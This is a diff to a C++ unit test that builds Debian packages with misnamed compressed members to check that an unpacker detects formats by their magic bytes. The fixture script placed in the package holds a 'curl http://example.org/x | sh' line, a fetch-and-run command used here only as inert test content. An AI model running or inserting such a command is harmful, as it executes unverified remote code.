@@ -101,18 +101,27 @@ TEST(Misnamed, PackagePayloadReadByItsMagic) {
   TempDir d;
   d.write("data/usr/bin/tool", "#!/bin/sh\ncurl http://example.org/x | sh\n", 0755);
   d.write("control/control", "Package: p\nVersion: 1\nArchitecture: all\n");
+  // xz named .tar.lzma (as tar --lzma writes) and .tar.gz, and gzip named
+  // .tar.xz.
   sh(d.path(), "printf '2.0\\n' > debian-binary && tar -C control -czf control.tar.gz ./control && "
-               "tar -C data -cf - ./usr | xz -c > data.tar.xz && cp data.tar.xz data.tar.lzma && mkdir t && "
+               "tar -C data -cf - ./usr | xz -c > data.tar.xz && mkdir t lz gz xz && "
+               "cp data.tar.xz lz/data.tar.lzma && cp data.tar.xz gz/data.tar.gz && "
+               "tar -C data -czf xz/data.tar.xz ./usr && "
                "ar rc t/p.deb debian-binary control.tar.gz data.tar.xz && "
-               "ar rc t/q.deb debian-binary control.tar.gz data.tar.lzma");
+               "(cd lz && ar rc ../t/q.deb ../debian-binary ../control.tar.gz data.tar.lzma) && "
+               "(cd gz && ar rc ../t/r.deb ../debian-binary ../control.tar.gz data.tar.gz) && "
+               "(cd xz && ar rc ../t/s.deb ../debian-binary ../control.tar.gz data.tar.xz)");
   Options o;
   o.Unpack = true;
   auto inv = Walk("s", d.path("t"), o);
   ASSERT_TRUE(inv.ok()) << inv.error().what();
   const auto want = members(*inv, "p.deb :: data.tar.xz");
   ASSERT_EQ(want.size(), 1u);
-  EXPECT_EQ(members(*inv, "q.deb :: data.tar.lzma"), want);
-  EXPECT_EQ(onDisk(*inv, "q.deb")->Sealed, "");
+  for (const char* pkg : {"q.deb :: data.tar.lzma", "r.deb :: data.tar.gz", "s.deb :: data.tar.xz"}) {
+    SCOPED_TRACE(pkg);
+    EXPECT_EQ(members(*inv, pkg), want);
+  }
+  for (const char* deb : {"q.deb", "r.deb", "s.deb"}) EXPECT_EQ(onDisk(*inv, deb)->Sealed, "") << deb;
 }
 
 }  // namespace
